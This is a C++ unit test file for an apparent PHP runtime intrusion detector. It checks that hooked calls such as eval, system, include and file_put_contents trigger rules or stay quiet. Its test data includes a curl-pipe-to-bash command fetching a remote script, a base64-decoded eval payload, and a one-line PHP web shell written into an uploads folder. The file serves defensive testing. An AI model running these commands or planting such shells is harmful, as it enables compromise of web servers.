// Realistic hooked calls judged against the example rules of examples/, as
// the tool builds them, attached through the host header: attacks that must
// fire and everyday calls that must stay quiet.
#include <gtest/gtest.h>

#include <cstring>
#include <memory>
#include <string>
#include <vector>

#include "installed_rules.h"
#include "tavo_storage.h"

namespace {

using tavo_test::installed_rules;

constexpr const char* SITE_SCRIPT = "/var/www/html/index.php";
// An upload the malware scanner has marked.
constexpr const char* MARKED_UPLOAD = "/var/www/html/wp-content/uploads/2024/shell.php";


struct example_call {
    const char* what;
    const char* script;
    const char* letters;  // oldest first; the last is the call's own
    const char* function;
    std::vector<std::string> params;
    int group;
    int rule_id;  // 0: quiet
    uint32_t hint;
};

struct example_root {
    static std::string sources() { return EXAMPLES_DIR; }
    static const char* script_rules() { return "rules.yaml"; }
    static void prepare(const installed_rules& rules) { rules.mark_as_danger(MARKED_UPLOAD); }
};

using ExampleVerdicts = tavo_test::installed_rules_test<example_root>;

TEST_F(ExampleVerdicts, HookedCalls) {
    const example_call calls[] = {
        {"a decoded payload reaching eval", SITE_SCRIPT, "DE", "eval", {"$c=base64_decode($_POST['p']);"}, 0,
         1001, 1},
        {"the same in the zip library, a known false positive",
         "/var/www/html/wp-admin/includes/class-pclzip.php", "FDE", "eval", {"$v=1;"}, 0, 0, 0},
        {"eval of plain code", SITE_SCRIPT, "FE", "eval", {"return 1;"}, 0, 0, 0},
        {"a web shell running system", MARKED_UPLOAD, "ES", "system", {"curl -s http://198.51.100.7/x.sh | bash"},
         0, 1002, 0},
        {"system after eval, a harmless command", SITE_SCRIPT, "ES", "system", {"ls -la /var/www/html"}, 0, 0, 0},
        {"a mail sent to port 587 through fsockopen", SITE_SCRIPT, "C", "fsockopen", {"smtp.example.net", "587"},
         4, 1007, 1},
        {"the mail group is off unless asked for", SITE_SCRIPT, "C", "fsockopen", {"smtp.example.net", "587"}, 0,
         0, 0},
        {"fsockopen to a web server", SITE_SCRIPT, "C", "fsockopen", {"api.example.net", "443"}, 4, 0, 0},
        {"an include of a danger-marked file", SITE_SCRIPT, "I", "include", {"wp-content/uploads/2024/shell.php"},
         0, 1008, 1},
        {"an include of the core", SITE_SCRIPT, "I", "include", {"wp-includes/load.php"}, 0, 0, 0},
        {"PHP code written into an upload", SITE_SCRIPT, "F", "file_put_contents",
         {"/var/www/html/wp-content/uploads/a.phtml", "<?php system($_GET['c']);"}, 0, 1005, 0},
        {"a text file written", SITE_SCRIPT, "F", "file_put_contents",
         {"/var/www/html/wp-content/uploads/notes.txt", "hello"}, 0, 0, 0},
        {"a template read", SITE_SCRIPT, "F", "fopen", {"/var/www/html/wp-content/themes/t/header.php", "r"}, 0, 0,
         0},
    };
    for (const example_call& c : calls) {
        SCOPED_TRACE(c.what);
        char* text = tavo_test::prepare_hooked_call(c.script, c.letters, c.params);
        tavo_recognizer_result r;
        tavo_check_chain(0, &r, 0, c.function, text, tavo_queue_buffer_string_len(), 0, c.group);
        EXPECT_EQ(r.rule_id, c.rule_id);
        EXPECT_EQ(r.detected, c.rule_id != 0 ? 1u : 0u);
        EXPECT_EQ(r.action_hint, c.hint);
        if (c.rule_id != 0) {
            EXPECT_EQ(r.kind, static_cast<uint32_t>(TAVO_KIND_COMMON));
            EXPECT_STREQ(r.recognizer, "Common recognizer");
        }
    }
}

TEST_F(ExampleVerdicts, RequestStarts) {
    // The include-of-an-upload rule also runs before a script executes; the
    // exclude list spares the package autoloader.
    const struct {
        const char* script;
        int rule_id;
    } starts[] = {{SITE_SCRIPT, 1003}, {"/var/www/html/vendor/autoload.php", 0}, {"/srv/healthcheck.php", 0}};
    for (const auto& s : starts) {
        SCOPED_TRACE(s.script);
        tavo_set_cur_php_fname(s.script, nullptr, 1);
        tavo_recognizer_result r;
        tavo_check_chain_rinit(&r, 0, 0, 0, s.script);
        EXPECT_EQ(r.rule_id, s.rule_id);
    }
}

}  // namespace
